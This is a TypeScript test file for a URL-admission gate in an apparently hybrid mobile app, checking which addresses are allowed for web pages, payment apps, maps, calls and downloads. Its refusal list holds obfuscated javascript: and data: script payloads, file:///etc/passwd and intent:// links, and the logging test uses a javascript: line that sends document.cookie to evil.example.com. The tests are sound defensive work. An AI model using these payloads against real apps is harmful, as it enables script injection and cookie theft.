/*
 * Pins down which addresses the gate admits for each use and what it hands back. One list is
 * refused under all uses, and further tables cover normalised results, release builds and the
 * schemes of single uses. These call `admittedAddress`, which logs nothing; the last test goes
 * through `admitAddress` to check the log line.
 */
import { type AddressUse, admitAddress, admittedAddress } from './addressGate';

// Without this, the release mode stubbed in one test would leak into later ones and turn their
// plain http pages into refusals.
afterEach(() => vi.unstubAllEnvs());

// Addresses that no use admits: each could run script, read files or start another app.
const hostile = [
  'javascript:alert(localStorage.getItem("CapacitorStorage.userInfo_debug"))',
  'JavaScript:alert(1)',
  '  javascript:alert(1)',
  '\u0000\u001f javascript:alert(1)',
  'java\nscript:alert(1)',
  'jav\tascript:alert(1)',
  'javascript://h5.example.cn/%0aalert(1)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'vbscript:msgbox(1)',
  'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end',
  'blob:https://h5.example.cn/0f6d3c1e',
  'about:blank',
  '//evil.example.com/page',
  '/h5/agreement/pointment.html',
  '',
];

/**
 * Keep this in step with `AddressUse` by hand: the type rejects an unknown use but not a missing
 * one, which would silently skip the refusals below.
 */
const uses: AddressUse[] = ['webPage', 'browser', 'payApp', 'mapApp', 'phoneCall', 'download'];

describe('the address gate', () => {
  describe.each(uses)('for %s', (use) => {
    // Relative entries such as `/h5/agreement/pointment.html` fail at parsing, as there is no base
    // URL. `java\nscript:` does parse, to `javascript:`, and is then refused by its scheme.
    it.each(hostile)('refuses %j', (address) => {
      expect(admittedAddress(address, use)).toBeUndefined();
    });
  });

  // The result is the parsed URL's `href`: scheme and host come back in lower case and outer
  // blanks go, while `/Pkg` keeps its capital.
  it.each([
    ['https://h5.example.cn/pkg?id=3', 'https://h5.example.cn/pkg?id=3'],
    ['HTTPS://H5.Example.cn/Pkg?id=3', 'https://h5.example.cn/Pkg?id=3'],
    ['  https://h5.example.cn/a  ', 'https://h5.example.cn/a'],
    ['http://127.0.0.1:8391/h5/demo/bridge.html', 'http://127.0.0.1:8391/h5/demo/bridge.html'],
  ])('opens the web page %j as %j', (address, opened) => {
    expect(admittedAddress(address, 'webPage')).toBe(opened);
  });

  it('opens only https pages in a release build', () => {
    vi.stubEnv('MODE', 'production');
    expect(admittedAddress('http://h5.example.cn/a', 'webPage')).toBeUndefined();
    expect(admittedAddress('http://m.shop.example.cn/a', 'browser')).toBeUndefined();
    expect(admittedAddress('https://h5.example.cn/a', 'webPage')).toBe('https://h5.example.cn/a');
  });

  // The maps host must match exactly, so `maps.apple.com.example.com` fails. The checkout host
  // passes for `payApp` only without a scheme, since `https:` is not a pay scheme. No package
  // hosts are stubbed here, so the download rows rely on the configured ones.
  it.each<[string, AddressUse, boolean]>([
    ['weixin://wap/pay?prepayid=wx1', 'payApp', true],
    ['ALIPAYS://platformapi/startApp?appId=20000067', 'payApp', true],
    ['alipay://alipayclient/?x', 'payApp', true],
    ['wx.tenpay.com/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=1', 'payApp', true],
    ['https://wx.tenpay.com/cgi-bin/mmpayweb-bin/checkmweb', 'payApp', false],
    ['weixin://wap/pay', 'webPage', false],
    ['https://m.shop.example.cn/goods/12', 'browser', true],
    ['weixin://wap/pay', 'browser', false],
    ['https://h5.example.cn/pay', 'payApp', false],
    ['amapuri://route/plan/?dname=%E5%8C%BB%E9%99%A2&dev=0&t=0', 'mapApp', true],
    ['baidumap://map/direction?destination=x&mode=driving', 'mapApp', true],
    ['qqmap://map/routeplan?type=drive', 'mapApp', true],
    ['http://maps.apple.com/?&daddr=%E5%8C%BB%E9%99%A2', 'mapApp', true],
    ['http://maps.apple.com.example.com/?&daddr=x', 'mapApp', false],
    ['https://h5.example.cn/map', 'mapApp', false],
    ['tel:4008001234', 'phoneCall', true],
    ['sms:4008001234', 'phoneCall', false],
    ['tel:4008001234', 'webPage', false],
    ['http://127.0.0.1:8391/mock-downloads/sized/velinor.apk', 'download', true],
    ['https://dl.example.com/velinor.apk', 'download', false],
  ])('%s as %s: %s', (address, use, admitted) => {
    expect(admittedAddress(address, use) !== undefined).toBe(admitted);
  });

  it('logs a refusal with the scheme only', () => {
    const log = vi.spyOn(console, 'log');
    expect(admitAddress(' JavaScript:fetch("https://evil.example.com/?"+document.cookie)', 'webPage')).toBe(
      undefined,
    );
    // The scheme is taken from the parsed URL, hence lower case and without the leading blank.
    expect(log).toHaveBeenCalledWith('已拒绝打开的地址（网页）: javascript:');
    expect(log.mock.calls.join('\n')).not.toContain('evil');
  });
});
